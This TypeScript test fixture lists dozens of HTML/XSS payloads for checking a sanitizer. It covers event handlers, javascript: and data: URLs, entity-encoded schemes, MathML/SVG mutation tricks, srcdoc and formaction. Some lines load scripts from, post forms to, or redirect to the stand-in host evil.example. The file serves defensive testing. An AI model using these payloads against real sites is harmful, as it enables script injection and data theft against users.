/**
 * The project's own HTML that tries to run script, one or more cases per kind of attack. Every case
 * that could run calls alert, confirm, prompt or print (the tests replace them with a marker); the
 * host evil.example stands for a foreign server that no request may reach.
 */
export interface Payload {
  title: string;
  payload: string;
}

const cases: Record<string, [title: string, payload: string][]> = {
  'script elements and handlers': [
    ['inline script', `<script>alert('script')</script>`],
    ['script from a foreign host', `<script src="https://evil.example/run.js"></script>`],
    ['image error handler', `<img src="missing.png" onerror="alert('img')">`],
    ['handler in odd case, slashes for spaces', `<IMG/SRC=missing.png/OnErRoR=alert('case')>`],
    ['svg load handler', `<svg onload="confirm('svg')"><circle r="4"/></svg>`],
    ['details toggle', `<details open ontoggle="prompt('details')"><summary>more</summary>x</details>`],
    ['source error inside video', `<video><source src="missing.mp4" onerror="alert('source')"></video>`],
    ['focus handler with autofocus', `<input autofocus onfocus="alert('focus')">`],
    ['body load handler', `<body onload="alert('body')"><p>inner</p></body>`],
    ['svg animation begin', `<svg><animate attributeName="x" dur="1s" onbegin="alert('animate')"/></svg>`],
  ],
  'javascript:, data: and entity-encoded addresses': [
    ['link to javascript:', `<a href="javascript:alert('link')">open</a>`],
    ['mixed case and leading space', `<a href="  JaVaScRiPt:alert('spaced')">open</a>`],
    ['tab inside the scheme', `<a href="java&#x09;script:alert('tab')">open</a>`],
    [
      'scheme as decimal entities',
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert('entities')">open</a>`,
    ],
    [
      'scheme as hex entities without semicolons',
      `<a href="&#x6a&#x61&#x76&#x61script:alert('hex')">open</a>`,
    ],
    [
      'html page as a data: link',
      `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+">open</a>`,
    ],
    ['image from javascript:', `<img src="javascript:alert('imgsrc')">`],
    [
      'frame of a data: page',
      `<iframe src="data:text/html,<script>parent.alert('frame')</script>"></iframe>`,
    ],
    ['object of javascript:', `<object data="javascript:alert('object')"></object>`],
    [
      'embedded svg as data:',
      `<embed src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0naHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmcnIG9ubG9hZD0nYWxlcnQoMSknLz4=">`,
    ],
    [
      'svg link through xlink',
      `<svg><a xlink:href="javascript:alert('xlink')"><text y="20">open</text></a></svg>`,
    ],
    ['video poster of javascript:', `<video poster="javascript:alert('poster')"></video>`],
  ],
  'style, link, base and meta after content': [
    [
      'style element hiding the app bar',
      `<p>text</p><style>header{display:none} body{background:url(https://evil.example/s.png)}</style>`,
    ],
    ['foreign style sheet', `<p>text</p><link rel="stylesheet" href="https://evil.example/look.css">`],
    [
      'base moving relative links',
      `<p>text</p><base href="https://evil.example/"><a href="page.html">relative</a>`,
    ],
    [
      'meta refresh to javascript:',
      `<p>text</p><meta http-equiv="refresh" content="0;url=javascript:alert('meta')">`,
    ],
    [
      'meta refresh to a foreign page',
      `<p>text</p><meta http-equiv="refresh" content="0;url=https://evil.example/">`,
    ],
    [
      'fixed layer over the whole screen',
      `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">cover</div>`,
    ],
    [
      'style attribute calling out',
      `<p style="background-image:url(https://evil.example/bg.png)">styled</p>`,
    ],
  ],
  'MathML and SVG namespace confusion': [
    [
      'style inside mglyph inside a MathML table',
      `<math><mtext><table><mglyph><style><img src="missing.png" onerror="alert('mglyph')"></style></mglyph></table></mtext></math>`,
    ],
    [
      'image hidden in an svg style',
      `<svg><style><img src="missing.png" onerror="alert('svgstyle')"></style></svg>`,
    ],
    [
      'html through foreignObject',
      `<svg><foreignObject><img src="missing.png" onerror="alert('foreign')"></foreignObject></svg>`,
    ],
    ['script element in svg', `<svg><script>alert('svgscript')</script></svg>`],
    [
      'link on a MathML identifier',
      `<math><mi xlink:href="javascript:alert('mi')" href="javascript:alert('mi')">x</mi></math>`,
    ],
    [
      'form nesting that reparses into a style',
      `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img src=missing.png onerror=alert('nest')>">`,
    ],
    [
      'annotation-xml that switches back to html',
      `<math><annotation-xml encoding="text/html"><img src="missing.png" onerror="alert('annotation')"></annotation-xml></math>`,
    ],
  ],
  'comments, CDATA and template': [
    ['comment closed early', `<!--<img src="--><img src="missing.png" onerror="alert('comment')">-->`],
    ['comment that ends at once', `<!--><img src="missing.png" onerror="alert('shortcomment')">-->`],
    ['CDATA inside svg', `<svg><![CDATA[><img src="missing.png" onerror="alert('cdata')">]]></svg>`],
    ['template content', `<template><img src="missing.png" onerror="alert('template')"></template>`],
    [
      'declarative shadow root',
      `<div><template shadowrootmode="open"><img src="missing.png" onerror="alert('shadow')"></template></div>`,
    ],
  ],
  'noscript, xmp and raw-text elements': [
    [
      'noscript closed inside an attribute',
      `<noscript><p title="</noscript><img src=missing.png onerror=alert('noscript')>"></p></noscript>`,
    ],
    ['xmp holding markup', `<xmp><img src="missing.png" onerror="alert('xmp')"></xmp>`],
    ['textarea holding markup', `<textarea><img src="missing.png" onerror="alert('textarea')"></textarea>`],
    ['title holding markup', `<title><img src="missing.png" onerror="alert('title')"></title>`],
    [
      'noembed closed inside an attribute',
      `<noembed><p title="</noembed><img src=missing.png onerror=alert('noembed')>"></p></noembed>`,
    ],
    ['iframe holding markup', `<iframe><img src="missing.png" onerror="alert('iframetext')"></iframe>`],
    ['noframes holding markup', `<noframes><img src="missing.png" onerror="alert('noframes')"></noframes>`],
    ['plaintext swallowing the rest', `<plaintext><img src="missing.png" onerror="alert('plaintext')">`],
  ],
  'forms and formaction': [
    ['form posting to javascript:', `<form action="javascript:alert('form')"><button>send</button></form>`],
    [
      'button with formaction',
      `<form><button formaction="javascript:alert('formaction')">send</button></form>`,
    ],
    [
      'button tied to a form by id',
      `<form id="f1"></form><button form="f1" formaction="javascript:alert('formid')">send</button>`,
    ],
    [
      'form sending to a foreign host',
      `<form action="https://evil.example/take" method="post"><input name="q" value="x"><input type="submit"></form>`,
    ],
    [
      'image input with an error handler',
      `<input type="image" src="missing.png" onerror="alert('inputimage')">`,
    ],
    ['isindex with an action', `<isindex action="javascript:alert('isindex')" type="image">`],
  ],
  srcdoc: [
    ['frame document with a script', `<iframe srcdoc="<script>parent.alert('srcdoc')</script>"></iframe>`],
    [
      'frame document written as entities',
      `<iframe srcdoc="&lt;img src=missing.png onerror=parent.alert('srcdocentities')&gt;"></iframe>`,
    ],
    [
      'frame document inside an object',
      `<object><iframe srcdoc="<svg onload=parent.print()>"></iframe></object>`,
    ],
  ],
};

export const ownPayloads: Payload[] = Object.entries(cases).flatMap(([kind, list]) =>
  list.map(([title, payload]) => ({ title: `${kind}: ${title}`, payload })),
);
